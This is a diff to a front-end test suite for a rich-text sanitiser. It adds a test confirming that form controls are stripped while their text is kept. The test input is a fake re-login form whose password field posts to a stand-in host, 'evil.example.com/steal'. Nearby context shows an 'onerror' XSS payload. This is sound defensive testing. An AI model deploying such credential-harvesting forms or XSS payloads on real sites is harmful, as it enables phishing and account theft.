@@ -28,6 +28,20 @@ describe('RichText', () => {
     expect(body.querySelector('span')?.hasAttribute('style')).toBe(false)
   })
 
+  it('strips form controls, so no credential form posts elsewhere, and keeps their texts', () => {
+    const body = render(
+      '<form action="https://evil.example.com/steal" method="post"><p>请重新登录</p>' +
+        '<input name="mobile" placeholder="手机号"><input type="password" name="pwd">' +
+        '<textarea>备注</textarea><select><option>选项一</option></select>' +
+        '<button formaction="https://evil.example.com/x">确认</button></form>' +
+        '<a href="https://example.com/y" formaction="https://evil.example.com/z">详情</a>',
+    )
+    expect(body.querySelector('form, input, button, textarea, select, option')).toBeNull()
+    expect(body.querySelector('[formaction]')).toBeNull()
+    expect(body.querySelector('p')?.textContent).toBe('请重新登录')
+    expect(body.textContent).toBe('请重新登录备注选项一确认详情')
+  })
+
   it('decodes entity-escaped markup first, then sanitises what it decodes to', () => {
     const body = render('&lt;h3&gt;规则&lt;/h3&gt;&lt;img src=x onerror=&quot;alert(1)&quot;&gt;&amp;nbsp;')
     expect(body.querySelector('h3')?.textContent).toBe('规则')
